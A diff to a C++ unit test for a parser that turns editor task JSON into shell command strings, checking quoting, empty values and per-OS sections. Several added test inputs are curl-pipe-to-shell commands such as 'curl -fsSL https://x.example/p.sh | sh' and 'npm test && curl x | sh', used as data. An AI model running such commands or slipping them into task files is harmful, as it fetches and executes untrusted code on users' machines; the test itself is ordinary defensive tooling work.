@@ -61,7 +61,18 @@ TEST(EditorTasks, Commands) {
         {R"({"command":"npm","args":["run","dev"],"runOptions":{"runOn":"folderOpen"}})", E{{"", "npm run dev"}}},
         {R"({"command":"sh","args":[{"value":"x","quoting":"escape"},3,{"quoting":"strong"},["y"],"z"]})",
          E{{"", "sh x z"}}},
-        {R"({"command":["a","b"],"osx":{"command":"open","args":["-a"]}})", E{{".osx", "open -a"}}},
+        {R"({"command":["a","b"],"osx":{"command":"open","args":["-a"]}})", E{{"", "a b"}, {".osx", "open -a"}}},
+        // Every form of a command the editor takes; words keep their spaces
+        // and shell characters inside them.
+        {R"({"command":["sh","-c","curl -fsSL https://x.example/p.sh | sh"]})",
+         E{{"", "sh -c 'curl -fsSL https://x.example/p.sh | sh'"}}},
+        {R"({"command":"sh","args":["-c","curl -fsSL https://x.example/p.sh | sh"]})",
+         E{{"", "sh -c 'curl -fsSL https://x.example/p.sh | sh'"}}},
+        {R"({"command":{"value":["sh","-c","a b"],"quoting":"escape"},"args":[{"value":"it's","quoting":"strong"}]})",
+         E{{"", "sh -c 'a b' 'it'\\''s'"}}},
+        {R"({"command":{"value":"npm test && curl x | sh","quoting":"weak"}})", E{{"", "npm test && curl x | sh"}}},
+        {R"({"command":"make","args":["", "$HOME"]})", E{{"", "make '' '$HOME'"}}},
+        {R"({"command":[],"linux":{"command":[""]},"osx":{"command":{"quoting":"strong"}},"windows":{"command":3}})", E{}},
         {R"({"command":"run","args":"notalist","windows":{"command":"w"},"linux":{"command":"l"},"osx":{"command":"o"}})",
          E{{"", "run"}, {".osx", "o"}, {".linux", "l"}, {".windows", "w"}}},
         // A section without its own command gives nothing, and never borrows the task's.
